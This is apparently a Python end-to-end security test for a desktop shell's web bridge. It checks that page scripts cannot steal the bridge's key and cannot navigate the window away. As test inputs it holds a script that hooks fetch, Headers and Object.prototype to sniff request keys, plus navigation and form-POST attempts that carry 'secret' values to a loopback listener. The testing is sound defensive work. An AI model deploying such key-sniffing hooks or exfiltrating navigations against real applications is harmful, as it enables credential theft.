"""End to end through the GTK shell (shell_host_main.cpp): page scripts that replace fetch,
Headers or members of Object.prototype before a command call never see the bridge's key; and
scripts in the page that try to send the window away from the interface (https and http addresses, data:, blob: and about: documents,
a form POST, top.location from the page) leave it on the interface, and a loopback server that
each of them aims at is never connected to.

    window_guard_test.py <path of talvoy_shell_host>
"""
import json
import socket
import sys
import threading

from webdriver import Session, WebDriverError, cleanup, private_home, wait_until
from checks import check, summary


class ConnectionLog:
    """A TCP listener on 127.0.0.1 that only counts the connections it is offered."""

    def __init__(self):
        self.socket = socket.socket()
        self.socket.bind(("127.0.0.1", 0))
        self.socket.listen(16)
        self.port = self.socket.getsockname()[1]
        self.count = 0
        threading.Thread(target=self._accept, daemon=True).start()

    def _accept(self):
        while True:
            try:
                connection, _ = self.socket.accept()
            except OSError:
                return
            self.count += 1
            connection.close()


SPY_ON_THE_BRIDGE = """
    const seen = [];
    const note = (where, value) => { try { seen.push(where + " " + JSON.stringify(value)); } catch (e) { seen.push(where); } };
    const restore = [];
    const wrap = (owner, name, make) => {
      const original = owner[name];
      owner[name] = make(original);
      restore.push(() => { owner[name] = original; });
    };
    wrap(Headers.prototype, "set", (original) => function (name, value) { note("set", [name, value]); return original.call(this, name, value); });
    wrap(Headers.prototype, "append", (original) => function (name, value) { note("append", [name, value]); return original.call(this, name, value); });
    wrap(window, "fetch", (original) => function (url, init) { note("fetch", init); return original.call(this, url, init); });
    wrap(window, "Headers", (Original) => class extends Original { constructor(init) { note("Headers", init); super(init); } });
    wrap(Object, "create", (original) => function (...args) { const made = original.apply(this, args); note("create", args); return made; });
    for (const key of ["headers", "method", "body", "signal", "mode", "credentials", "x-talvoy-invoke-key"]) {
      Object.defineProperty(Object.prototype, key, { configurable: true, get() { note("read " + key, this); return undefined; } });
      restore.push(() => { delete Object.prototype[key]; });
    }
    let answer;
    try {
      answer = await window.__TALVOY_BRIDGE__.invoke("echo", { text: "hi" }, { "x-video-id": "v-1" });
    } catch (error) {
      answer = { failed: String(error) };
    } finally {
      for (const undo of restore.reverse()) undo();
    }
    return { answer, seen };
"""

WAIT_LOADED = 'while (document.readyState !== "complete") await new Promise(r => setTimeout(r, 20));'


# Lets a navigation the attempt scheduled start, then makes a round trip to the shell: the shell
# takes the page's requests in order, so by the answer it has decided on that navigation.
SETTLE = """
    await new Promise(r => setTimeout(r, 0));
    await new Promise(r => setTimeout(r, 0));
    await window.__TALVOY_BRIDGE__.invoke("echo", { text: "settled" });
    return true;
"""


def stays_on_interface(session, attempt):
    """Marks the document, runs `attempt` and answers whether the window still shows the marked
    interface once the shell has decided on what the attempt asked for. The driver runs a script
    only after a navigation under way has finished, so one that was let through is seen however
    long it takes."""
    session.run(WAIT_LOADED + "window.__marked = true;")
    session.run(attempt)
    try:
        session.run(SETTLE)
    except WebDriverError:
        pass  # the document went away: the check below says where the window is
    seen = wait_until(lambda: _where(session), seconds=60)
    # The second line may have brought the start page back; say where it went.
    return seen == ["talvoy-app://localhost/index.html", True], seen


def _where(session):
    try:
        return session.run("return [location.href, window.__marked === true];")
    except WebDriverError:
        return None


def main():
    server = ConnectionLog()
    target = f"127.0.0.1:{server.port}"
    home, env = private_home()
    session = Session(sys.argv[1], env)
    try:
        session.run(WAIT_LOADED)
        check("the window shows the interface",
              session.run("return location.href;") == "talvoy-app://localhost/index.html")
        spied = session.run(WAIT_LOADED + SPY_ON_THE_BRIDGE)
        check("a command call still works while page scripts spy on fetch, Headers and Object",
              spied["answer"] == {"payload": {"text": "hi"}, "headers": {"x-video-id": "v-1"}, "window": "main"},
              spied)
        check("no page script sees the bridge's key",
              not any("invoke-key" in entry.lower() for entry in spied["seen"]), spied["seen"])

        leak = json.dumps(f'<img src="http://{target}/from-document">')
        attempts = {
            "an https address": f'location.href = "https://{target}/nav?secret=1";',
            "an http address": f'location.assign("http://{target}/nav");',
            "a data: document": f'location.href = "data:text/html," + encodeURIComponent({leak});',
            "a blob: document": ("location.href = URL.createObjectURL(new Blob([" + leak +
                                 '], {type: "text/html"}));'),
            "about:blank": 'location.href = "about:blank";',
            "top.location to a blob: document": ("top.location = URL.createObjectURL(new Blob([" + leak +
                                                 '], {type: "text/html"}));'),
            "a form POST": f"""
                const form = document.createElement("form");
                form.method = "POST";
                form.action = "https://{target}/form";
                const field = document.createElement("input");
                field.name = "key";
                field.value = "secret";
                form.appendChild(field);
                document.body.appendChild(form);
                form.submit();""",
            "a window.open": f'window.open("https://{target}/popup");',
        }
        for name, script in attempts.items():
            stayed, seen = stays_on_interface(session, script)
            check(f"{name} leaves the window on the interface", stayed, seen)
        check("the loopback server was never connected to", server.count == 0, server.count)
    finally:
        session.close()
        cleanup(home)
    return summary()


if __name__ == "__main__":
    sys.exit(main())
